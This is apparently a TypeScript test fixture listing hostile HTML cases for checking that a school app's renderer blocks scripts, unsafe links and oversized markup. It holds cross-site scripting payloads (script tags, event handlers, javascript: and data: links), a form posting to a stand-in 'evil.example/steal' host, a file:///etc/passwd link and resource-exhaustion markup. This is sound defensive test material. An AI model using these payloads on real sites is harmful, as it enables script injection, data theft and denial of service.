/**
 * Hostile server HTML: what a statement, report card or feed message could
 * carry if the school server (or something between it and the phone) were
 * compromised or simply careless. Every document tries to reach the planted
 * global `__htmlPlant` (a function that records its caller) or to open an
 * address the app must never open; some are only large.
 *
 * `SAFE_LINKS` are addresses a document links to that may be opened (http,
 * https, mailto, tel); every other link in the corpus must never be.
 */

/** The planted global every script in the corpus tries to call. */
export const PLANT = '__htmlPlant';

const call = (who: string) => `globalThis.${PLANT} && globalThis.${PLANT}('${who}')`;

/** A Base64 text of about `bytes` bytes (the start of a PNG, then filler): a huge inline image. */
export function hugeBase64(bytes: number): string {
  const head = 'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAfFcSJAAAADUlEQVR42mP8z8BQDwAEhQGAhKmMIQAAAABJRU5ErkJggg';
  return head + 'A'.repeat(Math.max(0, Math.ceil((bytes * 4) / 3) - head.length));
}

/** A row of `cells` cells, each spanning 1000 columns and the rows to the end, over 999 empty rows: a grid of 10^9 places as the markup counts them. */
export function spanFlood(cells: number): string {
  return `<table><tr>${'<td rowspan="0" colspan="1000">x</td>'.repeat(cells)}</tr>${'<tr></tr>'.repeat(999)}`;
}

/** A table of `cells` plain cells, ten a row. */
export function plainCells(cells: number): string {
  const rows = Array.from(
    { length: Math.ceil(cells / 10) },
    (_, r) => `<tr>${Array.from({ length: Math.min(10, cells - r * 10) }, (_, c) => `<td>R${r}C${c}</td>`).join('')}</tr>`,
  );
  return `<table border="1">${rows.join('')}</table>`;
}

export interface HtmlCase {
  name: string;
  html: string;
  /** Link texts in the document, pressed by the test. */
  links?: string[];
  /** Texts that must be on screen (what a limit keeps). */
  shows?: string[];
}

export const SAFE_LINKS = ['https://quillonbay.example/news', 'mailto:registrar@quillonbay.example', 'tel:+639171234567', 'http://quillonbay.example/plain'];

export const HTML_CORPUS: HtmlCase[] = [
  { name: 'script element', html: `<p>Statement</p><script>${call('script')}</script><p>After</p>` },
  { name: 'script with a src', html: `<script src="https://evil.example/x.js"></script><p>Text</p>` },
  { name: 'script in upper case, unclosed', html: `<SCRIPT>${call('upper')}<p>Never closed` },
  {
    name: 'noscript and template',
    html: `<noscript><img src=x onerror="${call('noscript')}"></noscript><template><script>${call('template')}</script></template><p>Body</p>`,
  },
  {
    name: 'inline event handlers',
    html: `<p onclick="${call('onclick')}" onmouseover="${call('hover')}" onload="${call('onload')}">Tap me</p><div onfocus="${call('focus')}" tabindex="0">Focus</div><body onload="${call('body')}"></body>`,
  },
  { name: 'an image whose loading fails runs onerror', html: `<img src="https://invalid.example/none.png" onerror="${call('img-onerror')}" alt="receipt">` },
  { name: 'svg with script and onload', html: `<svg onload="${call('svg')}"><script>${call('svg-script')}</script><circle r="4"/></svg><p>Chart</p>` },
  {
    name: 'iframe, frame, object, embed',
    html: `<iframe src="https://evil.example/frame" onload="${call('iframe')}"></iframe><iframe srcdoc="<script>${call('srcdoc')}</script>"></iframe><object data="https://evil.example/o"></object><embed src="https://evil.example/e"><p>Frames</p>`,
  },
  {
    name: 'a form that posts elsewhere',
    html: `<form action="https://evil.example/steal" method="post"><input name="code" value="7350"><button type="submit" onclick="${call('submit')}">Pay now</button></form><p>Form</p>`,
  },
  {
    name: 'meta refresh and base',
    html: `<meta http-equiv="refresh" content="0;url=javascript:${call('refresh')}"><base href="javascript:${call('base')}//"><p>Meta</p>`,
  },
  {
    name: 'style with expressions and imports',
    html: `<style>@import url(javascript:${call('import')}); p { behavior: url(x.htc); background: url("javascript:${call('css')}") }</style><p style="background-image: url(javascript:${call('inline-css')})">Styled</p>`,
  },
  {
    name: 'javascript: and look-alike links',
    html: `<a href="javascript:${call('js')}">JS link</a> <a href="JaVaScRiPt:${call('js-case')}">Mixed case</a> <a href="  javascript:${call('js-space')}">Spaced</a> <a href="java&#x09;script:${call('js-tab')}">Tabbed</a> <a href="&#106;avascript:${call('js-entity')}">Entity</a> <a href="vbscript:msgbox(1)">VB</a>`,
    links: ['JS link', 'Mixed case', 'Spaced', 'Tabbed', 'Entity', 'VB'],
  },
  {
    name: 'data: and file: links',
    html: `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Data page</a> <a href="data:text/html,<script>${call('data')}</script>">Data script</a> <a href="file:///etc/passwd">File</a> <a href="intent://scan/#Intent;scheme=zxing;end">Intent</a> <a href="kelto://tabs">App scheme</a> <a href="//evil.example/path">Protocol-relative</a>`,
    links: ['Data page', 'Data script', 'File', 'Intent', 'App scheme', 'Protocol-relative'],
  },
  {
    name: 'safe links',
    html: `<p><a href="${SAFE_LINKS[0]}">News</a>, <a href="${SAFE_LINKS[1]}">Registrar</a>, <a href="${SAFE_LINKS[2]}">Call</a>, <a href="${SAFE_LINKS[3]}">Plain</a></p>`,
    links: ['News', 'Registrar', 'Call', 'Plain'],
  },
  { name: 'a link with an onclick', html: `<a href="${SAFE_LINKS[0]}" onclick="${call('a-onclick')}">News with handler</a>`, links: ['News with handler'] },
  {
    name: 'broken markup',
    html: `<p><b><i>Unclosed <a href="javascript:${call('broken')}">x<table><tr><td>cell</p></b><<<>>>&&&;;<!-- <script>${call('comment')}</script> -->`,
  },
  { name: 'a preview cut inside a tag', html: `<p>Exams on <b>December 14</b>. Please <a href="javascript:${call('cut')}` },
  { name: 'entities and odd characters', html: `<p>&lt;script&gt;${call('escaped')}&lt;/script&gt; \u202Eevil\u202C \u0000 \uFFFF 👩‍👩‍👧‍👦 ناسخ</p>` },
  { name: 'deeply nested elements', html: `${'<div>'.repeat(2000)}deep${'</div>'.repeat(2000)}`, shows: ['deep'] },
  {
    name: 'an unclosed tag on every row (deep nesting)',
    html: Array.from({ length: 3000 }, (_, i) => `<div><b>Row ${i} <a href="javascript:${call('deep-link')}">pay</a>`).join(''),
    shows: ['Row 0', 'Row 2999'],
  },
  {
    name: 'a huge inline image (5 MB)',
    html: `<p>Receipt</p><img src="data:image/png;base64,${hugeBase64(5 * 1024 * 1024)}" alt="receipt"><p>After the picture</p>`,
    shows: ['Receipt', 'After the picture'],
  },
  { name: 'many inline images', html: Array.from({ length: 200 }, (_, i) => `<img src="data:image/png;base64,${hugeBase64(2000)}" alt="i${i}">`).join('') },
  { name: 'an image of absurd size', html: `<img src="https://quillonbay.example/a.png" width="100000000" height="100000000" style="width: 100000000px">` },
  {
    name: 'a long statement (2,000 rows)',
    html: `<table>${Array.from({ length: 2000 }, (_, i) => `<tr><td>Fee ${i}</td><td>1,234.00</td><td>Paid</td></tr>`).join('')}</table>`,
    shows: ['Fee 1999'],
  },
  { name: 'cells spanning 1000 columns to the end of 1000 rows (60)', html: spanFlood(60), shows: ['x'] },
  { name: 'cells spanning 1000 columns to the end of 1000 rows (1000)', html: spanFlood(1000), shows: ['x'] },
  { name: '20 000 plain cells', html: plainCells(20_000), shows: ['R0C0', 'R1999C9'] },
  {
    name: 'tables nested in every cell',
    html: `<table>${'<tr><td><table><tr><td><table><tr><td>inner</td><td>two</td></tr></table></td><td>mid</td></tr></table></td></tr>'.repeat(400)}</table><p>After the tables</p>`,
    shows: ['inner', 'After the tables'],
  },
  { name: 'a huge link address', html: `<a href="https://quillonbay.example/?q=${'x'.repeat(3 * 1024 * 1024)}">Long link</a>`, links: ['Long link'] },
];
